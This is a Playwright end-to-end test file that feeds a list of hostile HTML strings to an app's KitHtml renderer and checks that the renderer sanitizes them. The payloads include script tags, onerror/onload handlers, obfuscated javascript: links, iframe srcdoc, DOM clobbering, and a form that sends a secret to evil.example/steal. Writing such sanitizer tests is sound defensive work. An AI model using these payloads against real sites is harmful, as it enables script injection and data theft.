/*
 * Hands HTML strings straight to the kitHtml hook on the app's window object and examines the
 * KitHtml element that appears. The first test runs through the hostile entries on one page: show,
 * hover and click, inspect, go back. Foreign requests pile up in one list over all entries and are
 * checked at the end. The second test covers the other side, that ordinary markup and permitted
 * styles survive and that a link opens in a new page.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { signInPage, signInToken } from './support/dialog_helpers';
import { setupE2E } from './support/harness';
import { meera } from './support/session';

const e2e = setupE2E();

const evil = 'https://evil.example';

/** Each entry tries to run script (setting window.__pwned), reach a foreign origin or shadow a name. */
const hostile: [string, string][] = [
  ['script element', '<p>a</p><script>window.__pwned = "script"</script>'],
  ['img onerror', '<img src="x" onerror="window.__pwned = \'img\'">'],
  ['svg onload', '<svg onload="window.__pwned = \'svg\'"><circle r="4"/></svg>'],
  [
    'event handler on text markup',
    '<b onclick="window.__pwned = \'click\'" onmouseover="window.__pwned = \'hover\'">bold</b>',
  ],
  ['javascript: link', '<a href="javascript:window.__pwned = \'js\'">tap me</a>'],
  ['obfuscated javascript: link', '<a href="  jav&#x09;ascript:window.__pwned=\'js2\'">tap me too</a>'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">data link</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = \'iframe\'</script>"></iframe>'],
  ['form action', `<form action="${evil}/steal"><input name="q" value="secret"><button>send</button></form>`],
  [
    'clobbering names',
    '<a id="__tarnell" name="__tarnell">x</a><img name="cookie"><form id="location"></form>',
  ],
  [
    'foreign image and background',
    `<img src="${evil}/pixel.png"><div style="background:url(${evil}/bg.png); color: red">c</div>`,
  ],
  ['style element import', `<style>@import url(${evil}/s.css); body{display:none}</style><p>styled</p>`],
  [
    'link and meta',
    `<link rel="stylesheet" href="${evil}/l.css"><meta http-equiv="refresh" content="0;url=${evil}">`,
  ],
  ['object and embed', `<object data="${evil}/o.swf"></object><embed src="${evil}/e.swf">`],
];

/**
 * The listener and the route are in place before the sign-in, so requests from then on are
 * covered. The returned array is the one the listener keeps pushing to, so callers read it after
 * their last action.
 */
async function kitPage(): Promise<{ page: Page; foreign: string[] }> {
  const { page } = await e2e.newPage();
  const foreign: string[] = [];
  const origin = new URL(e2e.server.url).origin;
  page.context().on('request', (req) => {
    if (!req.url().startsWith(origin) && !req.url().startsWith('data:') && !req.url().startsWith('blob:')) {
      foreign.push(req.url());
    }
  });
  await page.context().route(`${evil}/**`, (route) => route.fulfill({ status: 200, body: '' }));
  const token = await signInToken(e2e, meera.email, meera.password);
  await signInPage(page, { token, email: meera.email });
  // The hook may not exist yet when the sign-in returns, and show would throw without it.
  await page.waitForFunction(() => typeof (window as any).__tarnell?.kitHtml === 'function');
  return { page, foreign };
}

/**
 * Waits for attached, not visible: an entry whose markup is removed entirely can leave an element
 * without any size, which Playwright counts as hidden.
 */
async function show(page: Page, html: string): Promise<void> {
  await page.evaluate((h) => (window as any).__tarnell.kitHtml(h), html);
  await page.getByTestId('KitHtml').last().waitFor({ state: 'attached' });
}

describe('HtmlText with hostile HTML', () => {
  it('runs no script, reaches no foreign origin and leaves no handler or script URL', async () => {
    const { page, foreign } = await kitPage();
    for (const [name, html] of hostile) {
      await show(page, html);
      const root = page.getByTestId('KitHtml').last();
      // Tap and hover everything that is left.
      for (const el of await root.locator('*').all()) {
        await el.hover({ force: true, timeout: 1000 }).catch(() => {});
        await el.click({ force: true, timeout: 1000 }).catch(() => {});
      }
      await page.waitForTimeout(100);
      const report = await root.evaluate((el) => {
        // The root is added by hand because querySelectorAll returns descendants only.
        const all = [el, ...el.querySelectorAll('*')];
        return {
          tags: [...new Set(all.map((e) => e.tagName.toLowerCase()))],
          handlers: all.flatMap((e) =>
            [...e.attributes].filter((a) => a.name.startsWith('on')).map((a) => a.name),
          ),
          badUrls: all.flatMap((e) =>
            [...e.attributes]
              .filter((a) => {
                // Drops every character up to and including the space. A value of two spaces,
                // "jav", a tab and "ascript:" becomes "javascript:" and is caught by the test
                // below.
                const compact = [...a.value].filter((c) => c.charCodeAt(0) > 0x20).join('');
                return /^(javascript|data|vbscript):/i.test(compact);
              })
              .map((a) => `${a.name}=${a.value}`),
          ),
          ids: all.flatMap((e) => [e.getAttribute('id'), e.getAttribute('name')].filter(Boolean)),
        };
      });
      expect(report.handlers, name).toEqual([]);
      expect(report.badUrls, name).toEqual([]);
      // Browsers expose some named elements as properties of the window or document, so an id or
      // name that got through could hide a real one.
      expect(report.ids, name).toEqual([]);
      // The list can be stricter than a check of a whole page, since the root holds just the
      // rendered HTML; even img and svg must be gone.
      for (const tag of [
        'script',
        'iframe',
        'form',
        'input',
        'svg',
        'img',
        'style',
        'link',
        'meta',
        'object',
        'embed',
      ]) {
        expect(report.tags, `${name}: ${tag}`).not.toContain(tag);
      }
      // The flag is never cleared between entries, so checking it in each round ties a failure to
      // the entry that set it.
      expect(await page.evaluate(() => (window as any).__pwned), name).toBeUndefined();
      await page.evaluate(() => (window as any).__tarnell.pop());
    }
    // Nothing was shadowed on the document or the window.
    expect(await page.evaluate(() => typeof (window as any).__tarnell.push)).toBe('function');
    // An image named cookie would turn this property into an element, and typeof would give
    // "object".
    expect(await page.evaluate(() => typeof document.cookie)).toBe('string');
    expect(foreign).toEqual([]);
    // The page itself is still whole.
    expect(await page.evaluate(() => document.body.style.display)).toBe('');
  });

  it('keeps text markup and allowed styles, and opens http links outside the app', async () => {
    const { page } = await kitPage();
    await show(
      page,
      '<p style="line-height:150%; color: rgb(255, 0, 0); position: fixed; font-weight: 700">Shloka</p>' +
        '<a href="https://example.org/page\u201d">read more</a>',
    );
    const root = page.getByTestId('KitHtml').last();
    expect(await root.evaluate((el) => getComputedStyle(el).lineHeight)).not.toBe('normal');
    const p = root.locator('p');
    // The exact string shows that position was dropped while the other three declarations kept
    // their order, with spacing normalised from "line-height:150%" to "line-height: 150%".
    expect(await p.getAttribute('style')).toBe('line-height: 150%; color: rgb(255, 0, 0); font-weight: 700;');
    await page
      .context()
      .route('https://example.org/**', (route) => route.fulfill({ status: 200, body: 'ok' }));
    // The wait starts before the click; started afterwards, it could miss a page that had already
    // opened.
    const popup = page.context().waitForEvent('page');
    await root.getByText('read more').click();
    const opened = await popup;
    // The link's href ends in a curly closing quote, and the opened address must come without it.
    expect(opened.url()).toBe('https://example.org/page');
    // The app's own page did not navigate.
    expect(new URL(page.url()).origin).toBe(new URL(e2e.server.url).origin);
  });
});
